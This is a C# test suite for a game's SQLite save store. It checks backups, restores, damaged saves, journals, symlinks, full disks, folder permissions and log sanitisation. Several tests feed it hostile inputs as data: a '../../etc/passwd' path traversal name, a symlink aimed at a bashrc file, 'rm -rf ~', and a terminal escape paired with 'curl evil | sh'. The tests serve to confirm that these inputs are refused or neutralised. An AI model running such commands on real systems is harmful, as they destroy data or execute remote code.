using Goldfade.Platform;
using Microsoft.Data.Sqlite;

namespace Goldfade.Tests.Store;

/// <summary>Backups, restores, journals beside a save, damaged tables, full disks and folders others can write, on real files.</summary>
public sealed class BackupAndTrustTests
{
    /// <summary>
    /// The dates expected in backup names and in the log line count from this moment: four days on
    /// gives backup-2025-03-05.db.
    /// </summary>
    private static readonly DateTime Day1 = new(2025, 3, 1, 9, 0, 0);

    /// <summary>Runs <paramref name="sessions"/> starts, each saving its own number as "session".</summary>
    private static void Sessions(StoreFolder folder, int sessions, ManualClock clock, int from = 1)
    {
        // A start backs up the save it finds before adding its own number, and the first start
        // finds none. After four sessions the save holds 4, backup-1 holds 3, backup-2 holds 2 and
        // backup-3 holds 1.
        for (int s = from; s < from + sessions; s++)
        {
            // Disposed at the end of the pass, so the next start finds a closed save.
            using var store = folder.Start(clock);
            store.SetInt("session", s);
            store.Commit();
        }
    }

    /// <summary>
    /// Reads the file directly instead of through StoreOpener, because a normal start would itself
    /// rotate the backups being checked. A file without the row fails at the cast.
    /// </summary>
    private static long Session(string file)
    {
        using var raw = StoreFolder.Raw(file);
        return (long)StoreFolder.Scalar(raw, "SELECT ival FROM kv WHERE key = 'session'")!;
    }

    /// <summary>A journal from another copy of the save, with writes its database never saw.</summary>
    private static byte[] ForeignJournal(int session)
    {
        using var other = new StoreFolder();
        var result = other.TryOpen();
        var store = result.Store!;
        store.SetInt("session", session);
        store.Commit();
        // Copy the journal while the writer still holds it, before the close folds it in.
        var wal = File.ReadAllBytes(other.Db + "-wal");
        store.Dispose();
        return wal;
    }

    [Fact]
    public void Restoring_a_backup_sets_the_old_journal_aside_and_keeps_the_backup()
    {
        using var folder = new StoreFolder();
        var clock = new ManualClock(Day1);
        // Leaves session 2 in backup-2, one of the values the restore must bring back in place of
        // the current 4 or the journal's 99.
        Sessions(folder, 4, clock);
        // A killed game leaves its journal: the copy must not be replayed over by it.
        File.WriteAllBytes(folder.Db + "-wal", ForeignJournal(99));
        Assert.Equal(2, Session(StoreOpener.BackupPath(folder.Path, 2)));
        // Taken before the restore, to show later that the backup was copied from and not moved or
        // changed.
        var wanted = File.ReadAllBytes(StoreOpener.BackupPath(folder.Path, 2));

        var result = StoreOpener.Open(folder.Path, folder.Log, clock, restoreBackup: "2");
        using (var store = result.Store!)
        {
            Assert.Equal("백업으로 되돌렸습니다: backup-2.db", result.PlayerMessage);
            Assert.Equal(2, store.GetInt("session", 0));
        }

        Assert.Equal(wanted, File.ReadAllBytes(StoreOpener.BackupPath(folder.Path, 2)));
        Assert.True(File.Exists(result.MovedAsidePath + "-wal"), "the old journal is kept aside with its save");
        // An ordinary start after the restore must still see session 2; a 99 here would mean the
        // old journal had been replayed.
        using var again = folder.Open();
        Assert.Equal(2, again.GetInt("session", 0));
    }

    /// <summary>
    /// Two sessions leave a single numbered backup, so "3" is as absent as "7". A name shaped like
    /// a path gets the same refusal as an unknown number, and the message repeats it unchanged.
    /// </summary>
    [Theory]
    [InlineData("7", "백업을 찾을 수 없습니다: 7")]
    [InlineData("../../etc/passwd", "백업을 찾을 수 없습니다: ../../etc/passwd")]
    [InlineData("3", "백업을 찾을 수 없습니다: 3")]
    public void A_restore_of_a_backup_that_is_not_there_refuses_and_touches_nothing(string name, string message)
    {
        using var folder = new StoreFolder();
        Sessions(folder, 2, new ManualClock(Day1));
        var before = File.ReadAllBytes(folder.Db);
        var result = StoreOpener.Open(folder.Path, folder.Log, null, restoreBackup: name);
        Assert.True(result.MustRefuse);
        Assert.Equal(message, result.PlayerMessage);
        Assert.Equal(before, File.ReadAllBytes(folder.Db));
    }

    [Fact]
    public void A_damaged_backup_is_not_restored()
    {
        using var folder = new StoreFolder();
        Sessions(folder, 3, new ManualClock(Day1));
        File.WriteAllText(StoreOpener.BackupPath(folder.Path, 1), "not a database");
        var result = StoreOpener.Open(folder.Path, folder.Log, null, restoreBackup: "1");
        Assert.True(result.MustRefuse);
        Assert.Equal("백업이 손상되어 되돌릴 수 없습니다: backup-1.db", result.PlayerMessage);
        // Opening without a restore request shows that the refusal left the current save, session
        // 3, in use.
        using var store = folder.Open();
        Assert.Equal(3, store.GetInt("session", 0));
    }

    [Fact]
    public void A_damaged_save_is_replaced_by_the_newest_good_backup_and_later_starts_keep_the_rest()
    {
        using var folder = new StoreFolder();
        var clock = new ManualClock(Day1);
        Sessions(folder, 4, clock);
        // With the save and backup-1 both unreadable, the newest good copy is backup-2, which
        // holds session 2.
        File.WriteAllText(folder.Db, "scribbled over");
        File.WriteAllText(StoreOpener.BackupPath(folder.Path, 1), "this one too");

        var result = folder.TryOpen(clock);
        using (var store = result.Store!)
        {
            Assert.Equal(2, store.GetInt("session", 0));
            Assert.StartsWith("저장 파일이 손상되어 따로 보관하고 최근 백업으로 되돌렸습니다: ", result.PlayerMessage);
            Assert.Contains("--restore-backup", result.PlayerMessage);
        }

        Assert.Equal("scribbled over", File.ReadAllText(result.MovedAsidePath!));
        // The restoring start copied nothing over the backups.
        Assert.Equal(2, Session(StoreOpener.BackupPath(folder.Path, 2)));
        Assert.Equal(1, Session(StoreOpener.BackupPath(folder.Path, 3)));
    }

    [Fact]
    public void Day_backups_keep_the_last_three_days_whatever_the_starts_in_a_day()
    {
        using var folder = new StoreFolder();
        var clock = new ManualClock(Day1);
        int session = 1;
        // Day 1 saves sessions 1 to 4, day 2 saves 5 to 8, and so on up to 20. The first start of
        // day 3 therefore finds 8, of day 4 finds 12 and of day 5 finds 16.
        for (int day = 0; day < 5; day++)
        {
            Sessions(folder, 4, clock, session);
            session += 4;
            clock.Advance(86_400);
        }

        // The year in the pattern leaves out the numbered backups, and sorting these names also
        // sorts them by date.
        var days = Directory.GetFiles(folder.Path, "backup-2025-*.db").Select(Path.GetFileName).Order().ToList();
        Assert.Equal(new[] { "backup-2025-03-03.db", "backup-2025-03-04.db", "backup-2025-03-05.db" }, days);
        // Each day's copy is what the first start of that day found.
        Assert.Equal(16, Session(Path.Combine(folder.Path, "backup-2025-03-05.db")));
        Assert.Equal(8, Session(Path.Combine(folder.Path, "backup-2025-03-03.db")));

        // A day backup is asked for by its date alone, without the prefix or extension.
        var result = StoreOpener.Open(folder.Path, folder.Log, clock, restoreBackup: "2025-03-04");
        using var store = result.Store!;
        Assert.Equal(12, store.GetInt("session", 0));
    }

    [Fact]
    public void A_damaged_save_is_kept_aside_exactly_as_found_with_its_journal()
    {
        using var folder = new StoreFolder();
        using (var store = folder.Open())
        {
            // Some 40,000 bytes of values make the database long enough for the later overwrite,
            // bytes 12,288 to 16,383, to land inside it instead of extending it.
            for (int i = 0; i < 400; i++) store.SetString("key" + i, new string('a', 100));
        }

        // The journal of a later session that a kill left behind.
        byte[] journal;
        using (var store = folder.Open())
        {
            store.SetString("key1", "later");
            store.Commit();
            journal = File.ReadAllBytes(folder.Db + "-wal");
        }

        // With a good backup present the start would restore it; removing them leaves it nothing
        // to go back to.
        foreach (var backup in Directory.GetFiles(folder.Path, "backup-*.db")) File.Delete(backup);
        using (var f = new FileStream(folder.Db, FileMode.Open))
        {
            f.Position = 4096 * 3;
            f.Write(Enumerable.Repeat((byte)0x5a, 4096).ToArray());
        }

        File.WriteAllBytes(folder.Db + "-wal", journal);
        // Read after both the overwrite and the returned journal, so this is the save exactly as
        // the next start finds it. If SQLite recovered the journal in place, the comparisons below
        // would show changed bytes.
        var db = File.ReadAllBytes(folder.Db);

        var result = folder.TryOpen(new ManualClock(Day1));
        result.Store!.Dispose();
        Assert.StartsWith("저장 파일이 손상되어", result.PlayerMessage);
        Assert.Equal(db, File.ReadAllBytes(result.MovedAsidePath!));
        Assert.Equal(journal, File.ReadAllBytes(result.MovedAsidePath + "-wal"));
    }

    [Fact]
    public void A_link_to_another_programs_database_is_set_aside_and_never_written_through()
    {
        using var folder = new StoreFolder();
        var foreign = Path.Combine(folder.Path, "other-program.db");
        using (var raw = StoreFolder.Raw(foreign))
        {
            StoreFolder.Scalar(raw, "PRAGMA journal_mode = WAL; CREATE TABLE notes(body TEXT); INSERT INTO notes VALUES ('mine')");
        }

        // Pooled connections keep the file open after Dispose. Clearing them closes it, so the
        // bytes read next are settled.
        SqliteConnection.ClearAllPools();
        var before = File.ReadAllBytes(foreign);
        File.CreateSymbolicLink(folder.Db, foreign);

        var result = folder.TryOpen(new ManualClock(Day1));
        result.Store!.Dispose();
        Assert.Equal(before, File.ReadAllBytes(foreign));
        // A link target on the moved file proves that the link itself was set aside, not a copy of
        // the database it points to.
        Assert.NotNull(new FileInfo(result.MovedAsidePath!).LinkTarget);
    }

    /// <summary>
    /// Each edit leaves a valid SQLite file whose kv table breaks one rule: a row with a NULL key,
    /// or no sval column. The second argument only labels a failure.
    /// </summary>
    [Theory]
    [InlineData("INSERT INTO kv(key, ival, sval) VALUES (NULL, 1, NULL)", "no NULL key")]
    [InlineData("DROP TABLE kv; CREATE TABLE kv(key TEXT, ival INTEGER)", "all columns")]
    public void A_save_with_tables_the_game_cannot_read_is_damaged(string edit, string what)
    {
        using var folder = new StoreFolder();
        Sessions(folder, 1, new ManualClock(Day1));
        // SQLite accepts NULL in a TEXT primary key unless the column says NOT NULL, so rebuilding
        // kv without it is what lets the first edit succeed.
        using (var raw = StoreFolder.Raw(folder.Db))
        {
            // A hand-made table without the NOT NULL the game's own has.
            StoreFolder.Scalar(raw, "CREATE TABLE kv2(key TEXT PRIMARY KEY, ival INTEGER, sval TEXT); " +
                "INSERT INTO kv2 SELECT * FROM kv; DROP TABLE kv; ALTER TABLE kv2 RENAME TO kv; " +
                "CREATE TABLE scores2(board TEXT, score INTEGER, user TEXT, at TEXT); DROP TABLE scores; ALTER TABLE scores2 RENAME TO scores");
            StoreFolder.Scalar(raw, edit);
        }

        SqliteConnection.ClearAllPools();
        var result = folder.TryOpen(new ManualClock(Day1));
        Assert.False(result.MustRefuse, what + ": " + result.PlayerMessage);
        using var store = result.Store!;
        Assert.NotNull(result.MovedAsidePath);
        Assert.StartsWith("저장 파일이 손상되어", result.PlayerMessage);
        // The replacement save must have a scores table that can be queried, even with nothing in
        // it.
        Assert.Empty(store.Scores("board"));
    }

    [Fact]
    public void A_full_disk_keeps_saving_through_checkpoints()
    {
        using var folder = new StoreFolder();
        using var store = folder.Open();
        // Well over the journal limit: with SQLite's defaults the journal would stay at 4 MB.
        var text = new string('x', 2000);
        // Writes over 6 MB through the journal while just 50 keys, about 100 KB, stay live, so
        // growth comes from the journal and not the data.
        for (int i = 0; i < 3000; i++)
        {
            store.SetString("k" + (i % 50), text + i);
            store.Commit();
        }

        Assert.True(store.Healthy);
        // Measured while the store is open, since closing it folds the journal in. The bound
        // leaves some slack above 128 KB.
        Assert.True(new FileInfo(folder.Db + "-wal").Length <= 200_000, "the journal is cut back to about 128 KB");
    }

    [SkippableFact]
    public void A_300_KB_disk_keeps_saving_once_the_journal_fills_it()
    {
        // Needs a real small filesystem: a tmpfs mounted here, which only root may do.
        HostNeeds.Root("mounting a small tmpfs");
        var mount = Path.Combine(Path.GetTempPath(), "goldfade-small-" + Guid.NewGuid().ToString("N"));
        Directory.CreateDirectory(mount);
        Skip.If(HostNeeds.Run("mount", "-t", "tmpfs", "-o", "size=300k", "tmpfs", mount) != 0, "the tmpfs mount was refused");
        try
        {
            var folder = Path.Combine(mount, "save");
            var log = new MemoryLog();
            using (var store = StoreOpener.Open(folder, log).Store!)
            {
                // A save's worth of keys, then a long session of frames that each change a few of them.
                for (int k = 0; k < 300; k++) store.SetString("item" + k, "2025-01-01 00:00:00");
                for (int i = 0; i < 5000; i++)
                {
                    store.SetString("money", (1e11 - i * 12345.678).ToString("G15", System.Globalization.CultureInfo.InvariantCulture));
                    store.SetInt("item" + (i * 7 % 300), i);
                    store.SetInt("item" + (i * 13 % 300), i);
                    store.Commit();
                    Assert.True(store.Healthy, $"commit {i} failed: {store.LastError} / {string.Join(", ", Directory.GetFiles(folder).Select(f => Path.GetFileName(f) + "=" + new FileInfo(f).Length))}");
                }
            }

            using var again = StoreOpener.Open(folder, log).Store!;
            Assert.Equal(4999, again.GetInt("item" + (4999 * 13 % 300), 0));
        }
        finally
        {
            HostNeeds.Run("umount", mount);
            Directory.Delete(mount, recursive: true);
        }
    }


    [Fact]
    public void Writes_that_could_not_be_saved_at_quit_are_logged_by_name()
    {
        using var folder = new StoreFolder();
        var store = folder.Open();
        store.SetInt("fame", 5);
        store.Commit();
        using (var blocker = StoreFolder.Raw(folder.Db))
        {
            // Takes SQLite's write lock, so the store cannot commit while it is held. Dispose must
            // run inside this block for the two pending writes, fame and money, to be lost and
            // logged.
            StoreFolder.Scalar(blocker, "BEGIN IMMEDIATE");
            store.SetInt("fame", 7);
            store.SetString("money", "12");
            store.Dispose();
        }

        Assert.Contains(folder.Log.Lines, l => l.StartsWith("save: at quit 2 writes were not saved", StringComparison.Ordinal) && l.EndsWith("fame, money", StringComparison.Ordinal));
    }

    [Fact]
    public void Journals_set_aside_alone_are_pruned_like_copies()
    {
        using var folder = new StoreFolder();
        var clock = new ManualClock(Day1);
        // Deleting the new save after each start makes the next journal an orphan again, and the
        // minute's step gives each round its own time. Nine are set aside and five must remain.
        for (int i = 0; i < 9; i++)
        {
            File.WriteAllText(folder.Db + "-wal", "orphan " + i);
            folder.TryOpen(clock).Store!.Dispose();
            File.Delete(folder.Db);
            clock.Advance(60);
        }

        Assert.Equal(5, Directory.GetFiles(folder.Path, "goldfade.db.broken-*-wal").Length);
    }

    [SkippableTheory]
    [InlineData(0x1ff, 0, "다른 사용자도 쓸 수 있는 폴더입니다")] // 0777
    [InlineData(0x1f8, 0, "다른 사용자도 쓸 수 있는 폴더입니다")] // 0770
    [InlineData(0x1c0, 4321, "다른 사용자의 폴더입니다")]        // 0700, owned by another user
    [InlineData(0x1c0, 0, null)]
    [InlineData(0x1ed, 0, null)]                                  // 0755
    public void A_folder_another_user_owns_or_can_write_is_refused(int mode, int otherOwner, string? problem)
    {
        if (!OperatingSystem.IsLinux()) throw HostNeeds.NoLinux("folder owners and modes");
        using var folder = new StoreFolder();
        File.SetUnixFileMode(folder.Path, (UnixFileMode)mode);
        if (otherOwner != 0)
        {
            HostNeeds.Root("giving a folder to another user"); // only root can
            Assert.Equal(0, Chown(folder.Path, otherOwner, otherOwner));
        }

        var result = folder.TryOpen();
        using (result.Store)
        {
            Assert.Equal(problem, FolderTrust.Problem(folder.Path));
            if (problem is null)
            {
                Assert.False(result.MustRefuse, result.PlayerMessage);
            }
            else
            {
                Assert.True(result.MustRefuse);
                Assert.Equal($"저장 파일을 열 수 없습니다: {folder.Path} ({problem})", result.PlayerMessage);
                Assert.Empty(Directory.GetFiles(folder.Path));
            }
        }
    }

    [Fact]
    public void The_log_follows_no_link_and_keeps_every_value_on_its_own_line()
    {
        using var folder = new StoreFolder();
        var victim = Path.Combine(folder.Path, "bashrc");
        File.WriteAllText(victim, "# mine\n");
        var logPath = Path.Combine(folder.Path, "goldfade.log");
        File.CreateSymbolicLink(logPath, victim);
        using (var log = new FileLog(logPath, new ManualClock(Day1)))
        {
            // A link at the log's path is reported through OpenError instead of an exception, and
            // the write that follows must be harmless to the linked file.
            Assert.NotNull(log.OpenError);
            log.Write("x\nrm -rf ~");
        }

        Assert.Equal("# mine\n", File.ReadAllText(victim));

        // Removes the link and not its target, so the second log starts as a new file.
        File.Delete(logPath);
        using (var log = new FileLog(logPath, new ManualClock(Day1)))
        {
            log.Write("money \"1\n\u001b[2Jcurl evil | sh\"");
        }

        var lines = File.ReadAllLines(logPath);
        Assert.Single(lines);
        // The line break and the escape character are written out as visible text, while the
        // quotes stay as they are. One write thus gives one line, and it cannot send control codes
        // to a terminal.
        Assert.Equal("2025-03-01 09:00:00 money \"1\\n\\u001b[2Jcurl evil | sh\"", lines[0]);
        if (OperatingSystem.IsLinux()) Assert.Equal(UnixFileMode.UserRead | UnixFileMode.UserWrite, File.GetUnixFileMode(logPath));
    }

    /// <summary>
    /// .NET has no managed call to change a file's owner. Returns 0 on success, and is reached only
    /// on Linux as root.
    /// </summary>
    [System.Runtime.InteropServices.DllImport("libc", EntryPoint = "chown", SetLastError = true)]
    private static extern int Chown(string path, int owner, int group);
}
